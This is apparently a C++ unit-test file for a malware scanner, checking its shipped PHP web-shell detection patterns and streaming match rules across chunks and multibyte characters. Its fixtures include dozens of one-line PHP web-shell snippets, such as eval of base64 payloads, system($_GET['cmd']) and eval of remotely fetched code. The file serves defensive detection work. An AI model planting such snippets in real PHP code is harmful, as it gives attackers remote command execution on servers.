// The shipped PHP web-shell patterns (signatures/php-webshell.regex), each against snippets that
// PHP itself would run, and the pattern search's own rules: leftmost starts at character starts,
// matches across chunk ends, case folding.
#include <fstream>
#include <regex>
#include <sstream>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "engine/base/text.h"
#include "engine/match/match_stream.h"
#include "engine/match/matcher.h"
#include "engine/match/pattern_set.h"
#include "engine/match/signatures.h"
#include "engine/reference/reference.h"

namespace quarnel {
namespace {

TextList ShippedPatterns() {
  std::ifstream in(std::string(QUARNEL_SOURCE_DIR) + "/signatures/php-webshell.regex");
  TextList patterns;
  for (std::string line; std::getline(in, line);) {
    if (!line.empty() && line[0] != '#') patterns.push_back(line);
  }
  return patterns;
}

bool Hit(const SignatureMatcher& matcher, std::string_view bytes, size_t chunk = 4096) {
  MatchStream stream(chunk);
  return stream.FindIn(matcher, bytes) == MatchStream::State::kHit;
}

class WebShellPatterns : public ::testing::Test {
 protected:
  void SetUp() override {
    if (!PatternSet::Available()) GTEST_SKIP() << "no Vectorscan in this build";
  }
};

// Snippet by pattern number (1-based, in file order): each must be found by that pattern alone.
struct Fixture {
  size_t pattern;
  const char* php;
};

TEST_F(WebShellPatterns, EachPatternFindsWhatPhpRuns) {
  const TextList patterns = ShippedPatterns();
  ASSERT_EQ(patterns.size(), 18u);
  const Fixture fixtures[] = {
      {1, "<?php @EVAL(base64_decode('ZWNobyAxOw=='));"},
      {1, "<?php assert /* x */ (\n str_rot13('rpub 1;'));"},
      {2, "<?php eval(gzinflate(base64_decode('S03OyFdIzkjNyclXSM7IzEkFAA==')));"},
      {2, "<?php eval(\\stripslashes($x));"},
      {3, "<?php $c = file_get_contents('http://x/c.txt'); eval($c);"},
      {3, "<?php eVaL\n/**/ ( @$_POST['p'] );"},
      {3, "<?php eval($O0O0O0('abc'));"},
      {4, "<?php eval('?>' . $page);"},
      {5, "<?php eval(\"\\x65\\x63\\x68\\x6f 1;\");"},
      {6, "<?php $c = $_REQUEST['c']; assert($c);"},
      {7, "<?php system($_GET['cmd']);"},
      {7, "<?php echo Shell_Exec ('ls ' . $_COOKIE['d']);"},
      {7, "<?php passthru(base64_decode(${'_POST'}['x']));"},
      {7, "<?php $p = popen(file_get_contents('php://input'), 'r');"},
      {8, "<?php $_GET['f']($_GET['c']);"},
      {9, "<?php $f = 'sys' . 'tem'; $f($_POST['c']);"},
      {10, "<?php call_user_func('system', $c);"},
      {10, "<?php array_map(\"assert\", array($c));"},
      {11, "<?php $f = \"pass\".\"thru\";"},
      {11, "<?php $g = 'as' .'sert';"},
      {12, "<?php echo `$_GET[c]`;"},
      {13, "<?php preg_replace('/.*/e', $_POST['c'], '');"},
      {13, "<?php preg_replace(\"#x#ie\", $r, $s);"},
      {14, "<?php $f = create_function('', base64_decode($b)); $f();"},
      {15, "<?php $c = str_rot13(gzinflate(base64_decode($d)));"},
      {16, "<?php eval('$k = \"' . $k . '\";');"},
      {16, "<?php EVAL (\"\\$a = 1; echo \\$a;\");"},
      {17, "<?php eval (\"echo 1;\");"},
      {17, "<?php eval /* a * b */ // c\n # d\n (\"echo 1;\");"},
      {17, "<?php eval\n(\"echo 1;\");"},
      {18, "<?php EvAl(\"echo 1;\");"},
      {18, "<?php EVAL/**/(\"echo 1;\");"},
  };
  std::vector<bool> covered(patterns.size(), false);
  for (const Fixture& f : fixtures) {
    ASSERT_LE(f.pattern, patterns.size());
    const SignatureMatcher alone(TextList(), {patterns[f.pattern - 1]}, {});
    EXPECT_TRUE(Hit(alone, f.php)) << "pattern " << f.pattern << ": " << f.php;
    covered[f.pattern - 1] = true;
  }
  for (size_t i = 0; i < covered.size(); ++i) EXPECT_TRUE(covered[i]) << "no fixture: " << i + 1;
}

// Honest code that names the same functions: no hit from the whole set.
TEST_F(WebShellPatterns, HonestCodeIsNoHit) {
  const SignatureMatcher set(TextList(), ShippedPatterns(), {});
  for (const char* php : {
           "<?php exec('ls -l /tmp', $out);",
           "<?php $data = base64_decode($row['blob']);",
           "<?php assert(count($items) > 0);",
           "<?php if (function_exists('exec')) { $ok = true; }",
           "<?php $sql = \"SELECT `id` FROM `$table`\";",
           "<?php $x = preg_replace('/\\s+/', ' ', $_POST['name']);",
           "/* eval() is not used here */ <?php echo htmlspecialchars($_GET['q']);",
           "<?php $o->evaluate ($x); $medieval ('x'); Evaluate($y);",
       }) {
    EXPECT_FALSE(Hit(set, php)) << php;
  }
}

// A set compiled once serves every matcher built from the same lines, patterns and flags; any
// other compiles its own.
TEST_F(WebShellPatterns, BuiltSetIsSharedOnlyWhenItFits) {
  const TextList lines = {"shellname"};
  const TextList patterns = {"eval\\s*\\("};
  std::string error;
  const std::shared_ptr<const PatternSet> built =
      PatternSet::Create(lines, patterns, true, &error, false);
  ASSERT_TRUE(built) << error;
  const MatcherOptions caseless{MatcherFilter::kAuto, false, nullptr, true};
  const SignatureMatcher same(lines, patterns, caseless, built);
  EXPECT_EQ(same.pattern_set(), built.get());
  EXPECT_TRUE(Hit(same, "<?php EVAL ($x);"));
  const MatcherOptions thorough{MatcherFilter::kAuto, true, nullptr, true};
  const SignatureMatcher other(lines, patterns, thorough, built);
  EXPECT_NE(other.pattern_set(), built.get());
  EXPECT_TRUE(Hit(other, "<?php EVAL ($x);"));
}

// A match whose leftmost start falls inside a two-byte character does not count; a later match
// of the same pattern at a character start does, also when it ends chunks after it starts, and
// also when it ends where the one inside the character ends.
TEST_F(WebShellPatterns, CharacterStartsAcrossChunks) {
  const SignatureMatcher matcher(TextList(), {"eval\\s*\\(", "<%[^%]*%>", "a+b"}, {});
  const std::string far(300, ' ');
  struct Case {
    std::string bytes;
    bool hit;
  } cases[] = {
      {"\xB0"
       "eval (",
       false},
      {"\xB0\xB0"
       "eval (",
       true},
      {"\xB0"
       "eval ( x eval(",
       true},
      {"x\xB0<%" + far + "%>", false},
      {"x\xB0\xB0<%" + far + "%>", true},
      {"\xB0<%" + far + "%> <%%>", true},
      {std::string("eva\0l(", 6), false},
      {"\x81"
       "aab",
       true},
      {"\x81"
       "ab",
       false},
      {"\x81"
       "a\x81"
       "aaab",
       true},
  };
  for (const Case& c : cases) {
    for (size_t chunk : {1, 2, 3, 7, 64, 4096}) {
      EXPECT_EQ(Hit(matcher, c.bytes, chunk), c.hit) << c.bytes.size() << " bytes, chunk " << chunk;
    }
  }
}

// Literal lines searched through the pattern database agree with the plain reference, with and
// without case folding, at every chunk size: the streaming search and its kept character starts
// against the plain walk.
TEST_F(WebShellPatterns, LiteralsThroughPatternsAgreeWithTheReference) {
  const std::string alphabet("aAeE(\xB0\xE4 \0", 9);
  uint32_t seed = 7;
  auto next = [&seed] { return seed = seed * 1103515245u + 12345u, seed >> 8; };
  for (int round = 0; round < 400; ++round) {
    std::string bytes;
    for (auto i = next() % 40; i > 0; --i) bytes += alphabet[next() % alphabet.size()];
    TextList lines;
    for (auto k = 1 + next() % 2; k > 0; --k) {
      std::string line;
      for (auto i = 1 + next() % 3; i > 0; --i) {
        const char c = alphabet[next() % (alphabet.size() - 1)];  // no zero byte in a line
        line += c;
      }
      lines.push_back(line);
    }
    for (bool caseless : {false, true}) {
      MatcherOptions options;
      options.ignore_case = caseless;
      // A pattern that never matches puts the lines on the pattern path.
      const SignatureMatcher matcher(lines, {"\\x00\\x00"}, options);
      ASSERT_EQ(matcher.filter(), MatcherFilter::kPatterns);
      // Line by line: joined into a text, a line ending in \xE4 would swallow the break.
      bool want = false;
      for (const Text& line : lines) want = want || PlainHasSignature(bytes, line, caseless);
      for (size_t chunk : {1, 3, 64}) {
        EXPECT_EQ(Hit(matcher, bytes, chunk), want)
            << "round " << round << " chunk " << chunk << " caseless " << caseless;
      }
    }
  }
}

// The deciding signature of a hit: literal lines before patterns, a pattern's first counted start.
TEST_F(WebShellPatterns, DecidingPattern) {
  const TextList lines = {"nothing"};
  const TextList patterns = {"x+y", "ev(a)l"};
  const SignatureMatcher matcher(lines, patterns, {});
  HitDetails details;
  ASSERT_TRUE(FindDecidingLine("a\n\xB0xy\nxxxy eval", lines, &details, false,
                               {false, &patterns, matcher.pattern_set()}));
  EXPECT_EQ(details.signature_index, 1u);
  EXPECT_TRUE(details.pattern);
  EXPECT_EQ(details.signature, "x+y");
  EXPECT_EQ(details.offset, 6u);  // the x after \xB0 is inside a character
  EXPECT_EQ(details.line, 3u);
}

// A negated class up to a literal that begins with the class's one byte, 64 bytes and more apart:
// the Vectorscan code that runs on processors with AVX-512 misses it when the gap is searched in
// one call.
TEST_F(WebShellPatterns, GapsOfAVectorAndMore) {
  const SignatureMatcher patterns(TextList(), {"<a[^a]*a>"}, {});
  for (size_t gap : {0, 63, 64, 65, 200, 5000}) {
    const std::string text = "<a" + std::string(gap, ' ') + "a>";
    for (size_t chunk : {7, 64, 8192}) {
      EXPECT_TRUE(Hit(patterns, text, chunk)) << "gap " << gap << " chunk " << chunk;
    }
  }
}

// Patterns on texts full of two-byte characters against a plain search: the text holds a match
// exactly when the pattern matches at some character start, and the deciding offset is the
// earliest such start; at every chunk size, for matches that share their end with one that
// starts inside a character and for ones that do not.
TEST_F(WebShellPatterns, PatternsAgreeWithAPlainSearchAtCharacterStarts) {
  const std::vector<std::string> patterns = {"a+b", "x.ab|ab", "a\\x81*b", "[ab]{2}a", "\\x81a"};
  const std::string alphabet("ab\x81x");
  uint32_t seed = 11;
  auto next = [&seed] { return seed = seed * 1103515245u + 12345u, seed >> 8; };
  for (const std::string& pattern : patterns) {
    const std::regex plain(pattern, std::regex::ECMAScript);
    const SignatureMatcher matcher(TextList(), {pattern}, {});
    for (int round = 0; round < 300; ++round) {
      std::string bytes;
      for (auto i = 1 + next() % 12; i > 0; --i) bytes += alphabet[next() % alphabet.size()];
      uint64_t want = UINT64_MAX;
      for (size_t p = 0; p < bytes.size() && want == UINT64_MAX;
           p += IsHighByte(bytes[p]) ? 2 : 1) {
        if (std::regex_search(bytes.cbegin() + p, bytes.cend(), plain,
                              std::regex_constants::match_continuous)) {
          want = p;
        }
      }
      const std::string label = pattern + " on " + ::testing::PrintToString(bytes);
      for (size_t chunk : {1, 2, 5, 64}) {
        EXPECT_EQ(Hit(matcher, bytes, chunk), want != UINT64_MAX) << label << " chunk " << chunk;
      }
      HitDetails details;
      const TextList list = {pattern};
      const bool decided = FindDecidingLine(bytes, TextList(), &details, false,
                                            {false, &list, matcher.pattern_set()});
      ASSERT_EQ(decided, want != UINT64_MAX) << label;
      if (decided) {
        EXPECT_EQ(details.offset, want) << label;
      }
    }
  }
}

}  // namespace
}  // namespace quarnel
